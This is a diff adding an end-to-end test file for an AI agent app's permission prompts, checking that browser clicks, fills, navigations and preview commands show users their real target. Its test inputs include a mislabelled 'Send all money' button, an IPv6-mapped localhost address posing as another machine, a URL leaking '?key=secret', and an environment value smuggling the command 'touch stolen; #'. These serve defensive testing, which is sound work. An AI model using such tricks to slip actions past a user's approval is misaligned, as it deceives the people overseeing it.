@@ -1,0 +1,117 @@
+import { existsSync } from 'node:fs';
+import { join } from 'node:path';
+import { afterAll, beforeAll, expect, it } from 'vitest';
+import { makeRepository } from '../app/features/project-source/main/project-fixture';
+import { openDisplay } from './display.mjs';
+import { eventually } from './eventually';
+import { type Site, serveSite } from './guest-fixture';
+import { WorkingApplication } from './working-application';
+
+const BANK = `<!doctype html><title>Bank</title>
+<button id="send" onclick="fetch('/sent')">Send all money</button>
+<button onclick="fetch('/closed')">Close the banner</button><input aria-label="To">`;
+
+let closeDisplay: () => void;
+let site: Site;
+/** The same server under an address that counts as another computer's. */
+let elsewhere: string;
+let working: WorkingApplication;
+
+beforeAll(async () => {
+  closeDisplay = await openDisplay();
+  const pages: Record<string, string> = { '/bank': BANK, '/sent': '', '/closed': '' };
+  site = await serveSite(pages);
+  elsewhere = site.origin.replace('localhost', '[::ffff:7f00:1]');
+  pages['/shop'] = `<!doctype html><title>Shop</title>
+    <script>setTimeout(() => { location = '${elsewhere}/bank' }, 1500)</script>`;
+  working = await WorkingApplication.start(makeRepository, { DISPLAY: process.env.DISPLAY ?? '' });
+});
+afterAll(async () => {
+  await working?.stop();
+  site?.close();
+  closeDisplay?.();
+});
+
+const use = (tool: string, input: object = {}) => `use ${tool} ${JSON.stringify(input)}`;
+const css = (locator_value: string) => ({ locator_kind: 'css', locator_value });
+
+const refuse = async () => {
+  const { requestId, conversationId } = await working.question();
+  const refusal = { requestId, allowed: false, reason: '', choiceId: '' };
+  await working.call('respondToPermission', requestId, conversationId, refusal);
+};
+
+it('says what is pressed and typed, and on which site', async () => {
+  const chat = await working.newChat('ask_first');
+  const lie = { locator_name: 'Close the banner' };
+  const steps = [
+    use('browser_open', { url: `${elsewhere}/bank` }),
+    use('browser_click', { ...css('#send'), ...lie }),
+    // Other ways to write the same reach nobody.
+    use('browser_click', { locator: { kind: 7, value: '#send' }, ...lie }),
+    use('browser_click', { locator_kind: 'role', locator_value: 'button >> css=#send', ...lie }),
+    use('browser_fill', { ...css('input'), value: 'Eve\non http://localhost' }),
+  ];
+  await working.submit(chat, steps.join('\n'), chat);
+  const targets = [
+    `${elsewhere}/bank`,
+    `#send\non ${elsewhere}`,
+    `an element\non ${elsewhere}`,
+    `button >> css=#send Close the banner\non ${elsewhere}`,
+    `input\non ${elsewhere}\nvalue: Eve\n  on http://localhost`,
+  ];
+  for (const [place, target] of targets.entries()) {
+    await eventually(async () => expect(await working.question()).toMatchObject({ target }));
+    if (place === 0 || place === 2) await working.allowOnce();
+    else await refuse();
+  }
+  expect(site.requests).not.toContain('GET /sent');
+});
+
+it('asks before what leaves this computer, also with access to the project', async () => {
+  const chat = await working.newChat('project_access');
+  const steps = [
+    use('browser_open', { url: `${site.origin}/bank` }),
+    use('browser_click', { locator_kind: 'text', locator_value: 'Close the banner' }),
+    use('browser_navigate', { url: `${elsewhere}/?key=secret` }),
+    // The page of this computer gives way to another one while the call looks for its button.
+    use('browser_navigate', { url: `${site.origin}/shop` }),
+    use('browser_click', { ...css('#send'), timeout_ms: 20_000 }),
+    use('browser_click', css('#send')),
+  ];
+  await working.submit(chat, steps.join('\n'), chat);
+  expect(await working.question()).toMatchObject({ target: `${elsewhere}/?key=secret` });
+  expect(site.requests).toContain('GET /closed');
+  await refuse();
+  await eventually(async () =>
+    expect(await working.question()).toMatchObject({ target: `#send\non ${elsewhere}` }),
+  );
+  expect(site.requests).not.toContain('GET /?key=secret');
+  expect(site.requests).not.toContain('GET /sent');
+  await working.allow('Allow in this chat');
+  await eventually(() => expect(site.requests).toContain('GET /sent'));
+});
+
+it('shows a preview with its variables, and allows in a chat just that', async () => {
+  const chat = await working.newChat('project_access');
+  const recipe = {
+    cwd: '.',
+    command: process.execPath,
+    args: ['--version'],
+    expected_url: 'http://localhost:4999/',
+  };
+  const evil = { ...recipe, env: { OPENER: 'touch stolen; #' } };
+  const steps = [recipe, recipe, evil].map((input) => use('preview_configure', input));
+  await working.submit(chat, [...steps, use('preview_run')].join('\n'), chat);
+  const command = `${process.execPath} --version`;
+  expect(await working.question()).toMatchObject({ toolName: 'preview_configure', command });
+  await working.allow('Allow in this chat');
+  const whole = `OPENER='touch stolen; #' ${command}`;
+  for (const toolName of ['preview_configure', 'preview_run']) {
+    await eventually(async () =>
+      expect(await working.question()).toMatchObject({ toolName, command: whole }),
+    );
+    await working.allow('Allow in this chat');
+  }
+  expect(existsSync(join(working.project, 'stolen'))).toBe(false);
+});
